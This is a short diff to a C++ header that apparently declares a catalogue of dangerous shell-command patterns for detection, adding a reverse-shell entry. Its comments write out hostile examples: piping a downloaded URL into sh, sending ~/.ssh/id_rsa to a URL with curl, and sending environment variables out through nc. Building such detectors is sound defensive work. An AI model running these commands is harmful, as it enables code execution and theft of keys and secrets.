@@ -36,5 +36,6 @@ bool starts_with_download(std::string_view command_line);
 extern const Row kDownloadRun;           // curl URL | sh, bash <(curl URL), sh -c "$(curl URL)"
 extern const Row kSecretToNetwork;       // cat ~/.ssh/id_rsa | curl -d @- URL
 extern const Row kEnvironmentToNetwork;  // env | nc HOST PORT
+extern const Row kReverseShell;          // a one-liner handing a shell to a socket
 
 }  // namespace corvane::knowledge
